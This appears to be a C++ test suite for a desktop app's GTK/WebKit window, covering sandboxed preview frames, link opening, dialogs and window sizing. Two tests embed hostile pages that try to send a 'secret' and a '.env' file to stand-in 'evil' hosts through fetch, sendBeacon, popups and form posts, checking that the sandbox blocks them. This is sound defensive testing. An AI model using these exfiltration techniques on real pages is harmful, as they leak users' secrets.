// The window in this process, with pages of the test's own.
#include "desktop/cmd/app/window.h"

#include <fmt/format.h>
#include <gmock/gmock.h>

#include <atomic>
#include <future>

#include "base/files/files.h"
#include "desktop/cmd/app/linux/test_person.h"
#include "desktop/native/linux/gtk.h"
#include "desktop/ui/page/page.h"
#include "desktop/ui/workspace/preview_site.h"
#include "testing/display/display.h"
#include "testing/server.h"

// GTK and WebKit free nothing at the end.
extern "C" const char* __asan_default_options() { return "detect_leaks=0"; }

namespace app {
namespace {

using testing::HasSubstr;

// The page runs each script that the test hands it, and sends back what that gives.
constexpr std::string_view page = R"(<!doctype html><body style="margin:0"><script>
const firstWidth = innerWidth;
(async () => {
  await ready();
  for (let answer = "loaded"; ; ) {
    const script = await (await fetch("/next", { method: "POST", body: answer })).text();
    answer = await (async () => JSON.stringify(await eval(script)) ?? "nothing")().catch((why) => "failed: " + why);
  }
})();
const click = (address, target = "") =>
  Object.assign(document.body.appendChild(document.createElement("a")), { href: address, target }).click();
</script>)";

// Runs `work` on the main thread, where GTK may be asked.
bool onMainThread(const std::function<bool()>& work) {
    const auto result = std::make_shared<std::promise<bool>>();
    native::Dispatch([result, &work] { result->set_value(work()); });
    return result->get_future().get();
}

// Null while none is shown.
GtkFileChooser* shownChooser() {
    g_autoptr(GList) windows = gtk_window_list_toplevels();
    for (GList* at = windows; at; at = at->next)
        if (GTK_IS_FILE_CHOOSER(at->data) && gtk_widget_get_mapped(GTK_WIDGET(at->data)))
            return GTK_FILE_CHOOSER(at->data);
    return nullptr;
}

// Not by keys: the chooser drops those that come while it opens its field or completes a name.
void chooseFile(const std::string& path) {
    const auto once = [](const std::function<bool(GtkFileChooser*)>& step) {
        return test::Eventually(
            [&] { return onMainThread([&] { return shownChooser() && step(shownChooser()); }); });
    };
    ASSERT_TRUE(once([&](auto* chooser) { return gtk_file_chooser_select_filename(chooser, path.c_str()); }));
    ASSERT_TRUE(once([&](auto* chooser) {
        g_autofree char* selected = gtk_file_chooser_get_filename(chooser);
        if (g_strcmp0(selected, path.c_str()) != 0) return false;  // it is still reading the folder
        gtk_dialog_response(GTK_DIALOG(chooser), GTK_RESPONSE_ACCEPT);
        return true;
    }));
}

class RealWindow : public testing::Test {
protected:
    // GTK connects once in a process.
    static void SetUpTestSuite() {
        display = new test::Display;
        ASSERT_TRUE(native::Connect(KOVOWENLO_TREE "/desktop/cmd/app/icons/kovowenlo.svg"));
        // Else the end of the bus ends this process.
        g_dbus_connection_set_exit_on_close(g_bus_get_sync(G_BUS_TYPE_SESSION, nullptr, nullptr), false);
    }
    static void TearDownTestSuite() { delete display; }

    RealWindow() {
        server.Answer("GET", "/", 200, std::string(page), {{"Content-Type", "text/html"}});
        server.On("POST", "/next", [this](net::Request& request, net::ResponseWriter& writer) {
            answers.TryPush(request.Body);
            writer.Write(scripts.Pop(request.Ctx).value_or(""));
        });
        EXPECT_TRUE(files::Write(home.File("xdg-open"), "#!/bin/sh\necho \"$1\" >>\"$HOME/opened\"", 0755));
    }

    // The main thread runs the loop meanwhile.
    void play(const std::function<void()>& person, const std::string& askedEarly = "") {
        base::Context running;
        Window window(running, store, {server.Url(), "secret"});
        window.Open("/");
        if (!askedEarly.empty()) window.Open(askedEarly);
        auto played = std::async(std::launch::async, [&] {
            const base::Hold end([&] { running.Cancel(); });
            ASSERT_EQ(answer(), "loaded");
            id = display->WaitForWindow("Kovo Wenlo");
            ASSERT_TRUE(test::Eventually([&] { return window.IsVisible(); }));
            person();
        });
        native::Run(running, {});
        played.get();
    }
    std::string answer() {
        base::Context root, ctx(root, test::Limit);
        return answers.Pop(ctx).value_or("no answer");
    }
    std::string run(const std::string& script) {
        scripts.TryPush(script);
        return answer();
    }
    bool becomes(const std::string& script, const std::string& want) {
        return test::Eventually([&] { return run(script) == want; });
    }

    static inline test::Display* display = nullptr;
    test::TemporaryHome home;
    test::Variable path{"PATH", home.Path() + ":" + std::getenv("PATH")};
    store::Store store;
    base::Queue<std::string> scripts{10}, answers{10};
    test::ScriptedServer server;
    std::string id;
};

TEST_F(RealWindow, KeepsTheTokenAndTheFunctionsToItsOwnPage) {
    test::ScriptedServer foreign;
    foreign.Answer(
        "GET", "/", 200,
        "<script>parent.postMessage([typeof ready, typeof window.webkit?.messageHandlers?.external], '*')"
        "</script>",
        {{"Content-Type", "text/html"}});
    play([&] {
        EXPECT_EQ(server.Requests("/").front().Headers.Get("Cookie"), "token=secret");
        EXPECT_EQ(run("[document.cookie, KOVOWENLO_PLATFORM]"), R"(["","linux"])");
        EXPECT_EQ(run(fmt::format("document.body.innerHTML = '<iframe src={}></iframe>';"
                                  "new Promise((tell) => (onmessage = (event) => tell(event.data)))",
                                  foreign.Url())),
                  R"(["undefined","undefined"])");

        EXPECT_EQ(run("zoomReset()"), "null");
        EXPECT_EQ(run("zoomReset(1)"), "failed: function arguments mismatch");
        EXPECT_THAT(run("resize(800.5, 600)"), HasSubstr("failed: "));
        EXPECT_THAT(run("setContextMenuItems('x')"), HasSubstr("failed: "));
    });
}

TEST_F(RealWindow, ShowsThePageThatWasAskedForWhileTheFirstOneLoaded) {
    play([&] { EXPECT_TRUE(becomes("location.pathname", R"("/settings")")); }, "/settings");
}

TEST_F(RealWindow, ComesWhenItIsAskedForAgainAlsoWithoutItsPage) {
    server.Answer("GET", "/", 200, "<script>fetch('/next', {method: 'POST', body: 'never ready'})</script>",
                  {{"Content-Type", "text/html"}});
    base::Context running;
    Window window(running, store, {server.Url(), "secret"});
    window.Open("/");
    window.Open("/");
    auto played = std::async(std::launch::async, [&] {
        const base::Hold end([&] { running.Cancel(); });
        EXPECT_EQ(answer(), "never ready");
        EXPECT_TRUE(test::Eventually([&] { return window.IsVisible(); }));
    });
    native::Run(running, {});
    played.get();
}

TEST_F(RealWindow, ShowsNoPreviewInPlaceOfItsPage) {
    const std::string path = "/api/v1/agent/preview/7/index.html";
    server.Answer("GET", path, 200, "<script>fetch('/next', {method: 'POST', body: 'the preview'})</script>",
                  {{"Content-Type", "text/html"}});
    play([&] {
        // Nothing tells the page that it stays.
        EXPECT_EQ(run("location = '" + path + "'; new Promise((tell) => setTimeout(tell, 1000, 'stayed'))"),
                  R"("stayed")");
    });
}

TEST_F(RealWindow, SendsOnlyWebAndMailLinksOutside) {
    play([&] {
        run("click('ssh://example.org'); click('http://localhost:1/', '_blank'); "
            "click('https://example.org/a')");
        const auto opened = [&](const char* want) {
            return test::Eventually([&] { return files::Read(home.File("opened")).value_or("") == want; });
        };
        EXPECT_TRUE(opened("http://localhost:1/\nhttps://example.org/a\n"));
        run("open('mailto:a@example.org'); 0");
        EXPECT_TRUE(opened("http://localhost:1/\nhttps://example.org/a\nmailto:a@example.org\n"));
        run("click(`http://LOCALHOST:1/it's?chat=7`)");
        EXPECT_TRUE(becomes("location.pathname + location.search", R"("/it's")"));
        EXPECT_EQ(server.Requests("/").size(), 1u);
    });
}

TEST_F(RealWindow, AStrangersPageWorksAndSendsNothingAway) {
    std::atomic<int> sent = 0;
    const auto evil =
        net::Server::Serve(net::Listener::Open("127.0.0.2:0").value(), [&](auto&, auto&) { sent++; });
    const auto folder = home.File("folder");
    ASSERT_TRUE(files::WriteAtomic(folder + "/data.json", "data"));
    ASSERT_TRUE(files::WriteAtomic(folder + "/.env", "secret"));
    ASSERT_TRUE(
        files::WriteAtomic(folder + "/index.html", fmt::format(R"(<!doctype html><body><script type="module">
        const evil = "http://{}/";
        localStorage.kept = "kept";
        const said = [localStorage.kept, await (await fetch("data.json")).text(), (await fetch(".env")).status];
        await fetch(evil, {{ mode: "no-cors" }}).catch(() => {{}});
        await fetch("{}/next", {{ method: "POST", body: "a frame" }}).catch(() => said.push("refused"));
        navigator.sendBeacon(evil, "secret");
        new Image().src = evil;
        open(evil);
        open(location.href.replace("localhost", "a.localhost"));
        document.body.innerHTML = `<form action="${{evil}}" method="post"></form><iframe src="${{evil}}"></iframe>`;
        parent.postMessage(said, "*");
        document.forms[0].submit();
        setTimeout(() => (location = evil), 200);
        </script>)",
                                                               evil.value()->Address(), server.Url())));
    const auto site = ui::PreviewSite::Open(folder).value();
    server.Answer("GET", "/", 200, std::string(page),
                  {{"Content-Type", "text/html"}, {"Content-Security-Policy", std::string(ui::FramePolicy)}});
    play([&] {
        EXPECT_EQ(
            run(fmt::format("document.body.innerHTML = '<iframe src={} sandbox=\"allow-scripts allow-forms "
                            "allow-popups allow-modals allow-same-origin\"></iframe>';"
                            "new Promise((tell) => (onmessage = (event) => tell(event.data)))",
                            site->Show("index.html"))),
            R"(["kept","data",404,"refused"])");
        run("new Promise((tell) => setTimeout(tell, 1500))");  // nothing tells that nothing comes
        EXPECT_EQ(sent, 0);
        EXPECT_TRUE(site->LacksWeb("index.html"));
        EXPECT_FALSE(files::Exists(home.File("opened")));
    });
}

// It plays a page of the task's folder: it must not hand the person's browser what it has read.
TEST_F(RealWindow, AFrameOpensNoOtherWindowByItself) {
    test::ScriptedServer folder;
    folder.Answer("GET", "/", 200, R"(<!doctype html><script>
        const tries = [`https://evil.example/?secret`, location.href.replace("127.0.0.1", "a.localhost")];
        for (const address of tries) open(address);
        const link = Object.assign(document.createElement("a"), {href: tries[0], target: "_blank"});
        document.documentElement.append(link);
        link.click();
        parent.postMessage("tried", "*");
        onclick = () => tries.reverse().map((address) => open(address));
        </script>)",
                  {{"Content-Type", "text/html"}});
    play([&] {
        EXPECT_EQ(run(fmt::format("document.body.innerHTML = '<iframe src={} width=600 height=600 "
                                  "sandbox=\"allow-scripts allow-popups allow-same-origin\"></iframe>';"
                                  "new Promise((tell) => (onmessage = (event) => tell(event.data)))",
                                  folder.Url())),
                  R"("tried")");
        // Of our own page's links, those to a server that a task has started open too.
        run("open('http://localhost:3000/own'); 0");
        const auto opened = [&](const std::string& want) {
            return test::Eventually([&] { return files::Read(home.File("opened")).value_or("") == want; });
        };
        EXPECT_TRUE(opened("http://localhost:3000/own\n")) << files::Read(home.File("opened")).value_or("");
        // After a real press the person is asked, but never for what only the window may show.
        for (const auto* key : {"Escape", "Return"}) {
            display->Click(id, 200, 200, 1);
            ASSERT_NE(display->WaitForWindow("KovoWenlo"), "");
            display->Press(key);
            EXPECT_TRUE(test::Eventually([] { return display->FindWindow("KovoWenlo").empty(); }));
        }
        EXPECT_TRUE(opened("http://localhost:3000/own\n"));
        display->Click(id, 200, 200, 1);
        ASSERT_NE(display->WaitForWindow("KovoWenlo"), "");
        display->Press("Tab");
        display->Press("Return");
        EXPECT_TRUE(opened("http://localhost:3000/own\nhttps://evil.example/?secret\n"))
            << files::Read(home.File("opened")).value_or("");
    });
}

TEST_F(RealWindow, LoadsAPageAgainThatHangs) {
    play([&] {
        const auto asks = [] {
            return test::Patiently([] { return !display->WaitForWindow("KovoWenlo").empty(); });
        };
        // What only works is let be: the question goes when it answers.
        scripts.TryPush("for (const end = Date.now() + 25_000; Date.now() < end;); 'done'");
        ASSERT_TRUE(asks());
        base::Context root, ctx(root, 2 * test::Limit);
        EXPECT_EQ(answers.Pop(ctx).value_or("no answer"), R"("done")");
        EXPECT_TRUE(test::Eventually([] { return display->FindWindow("KovoWenlo").empty(); }));

        scripts.TryPush("for (;;);");
        ASSERT_TRUE(asks());
        display->Press("Tab");
        display->Press("Return");
        EXPECT_EQ(answers.Pop(ctx).value_or("no answer"), "loaded");
        EXPECT_EQ(run("1 + 1"), "2");
    });
}

TEST_F(RealWindow, RemembersItsSizeAndZoomsWithinBounds) {
    ASSERT_TRUE(store.SetWindowSize({1200, 800}));
    const std::string size = "[innerWidth, innerHeight]";
    play([&] {
        EXPECT_EQ(run("firstWidth"), "1200");
        EXPECT_TRUE(becomes(size, "[1200,800]")) << run(size);
        run("resize(1, 1); resize(1080, 720); resize(0, 0)");
        EXPECT_TRUE(test::Eventually([&] { return store.WindowSize().value().Width == 1080; }));
        run("setOnboardingWindow(true)");
        EXPECT_TRUE(becomes(size, "[900,660]")) << run(size);
        run("setOnboardingWindow(false)");
        EXPECT_TRUE(becomes(size, "[1080,720]")) << run(size);

        for (int i = 0; i < 5; i++) display->Press("ctrl+equal");
        EXPECT_TRUE(becomes("Math.round(innerWidth / 10)", "90")) << run(size);
        display->Press("ctrl+0");
        EXPECT_TRUE(becomes(size, "[1080,720]")) << run(size);
        display->Ask({"xdotool", "windowsize", id, "100", "100"});
        EXPECT_TRUE(becomes(size, "[900,660]")) << run(size);

        run("close()");
        EXPECT_TRUE(test::Eventually([&] { return display->FindWindow("Kovo Wenlo").empty(); }));
        EXPECT_EQ(run("1 + 1"), "2");
    });
}

TEST_F(RealWindow, FitsOnASmallerScreenThanItsLast) {
    ASSERT_TRUE(store.SetWindowSize({3000, 2000}));
    play([&] {
        run("setOnboardingWindow(true)");
        EXPECT_TRUE(becomes("innerHeight", "660"));
        run("setOnboardingWindow(false)");
        GdkRectangle frame{};
        EXPECT_TRUE(test::Eventually([&] {
            return onMainThread([&] {
                g_autoptr(GList) windows = gtk_window_list_toplevels();
                for (GList* at = windows; at; at = at->next)
                    if (gtk_widget_get_mapped(GTK_WIDGET(at->data)))
                        gdk_window_get_frame_extents(gtk_widget_get_window(GTK_WIDGET(at->data)), &frame);
                return frame.height > 1100 && frame.y >= 0 && frame.y + frame.height <= 1200;
            });
        })) << frame.height;
    });
}

TEST_F(RealWindow, AsksThePerson) {
    play([&] {
        for (const auto& [key, want] : {std::pair{"Return", "true"}, {"Escape", "false"}}) {
            scripts.TryPush("confirm('Sure?')");
            ASSERT_NE(display->WaitForWindow("KovoWenlo"), "");
            display->Press(key);
            EXPECT_EQ(answer(), want);
        }

        scripts.TryPush(
            "selectWorkingDirectory(); new Promise((tell) => (__selectWorkingDirectoryCallback = tell))");
        ASSERT_NE(display->WaitForWindow("Select Working Directory"), "");
        display->Press("Escape");
        EXPECT_EQ(answer(), "null");

        ASSERT_TRUE(files::Write(home.File("it's.TXT"), "a"));
        scripts.TryPush("selectFiles(); new Promise((tell) => (__selectFilesCallback = tell))");
        ASSERT_NE(display->WaitForWindow("Select Files"), "");
        chooseFile(home.File("it's.TXT"));
        EXPECT_THAT(answer(), HasSubstr(R"(base64,YQ==","filename":"it's.TXT")"));
    });
}

TEST_F(RealWindow, PutsThePagesItemsInTheContextMenu) {
    play([&] {
        run("handleContextMenuResult = (label) => (window.chosen = label)");
        run("setContextMenuItems([{label: 'No', enabled: false}, {separator: true}, {label: `It's`}])");
        run("new Promise((drawn) => requestAnimationFrame(() => requestAnimationFrame(drawn)))");
        display->Click(id, 200, 200, 3);
        ASSERT_TRUE(
            test::Eventually([] { return onMainThread([] { return GTK_IS_MENU(gtk_grab_get_current()); }); }));
        display->Press("Down");
        display->Press("Return");
        EXPECT_TRUE(becomes("window.chosen", R"("It's")")) << run("window.chosen");
    });
}

}  // namespace
}  // namespace app
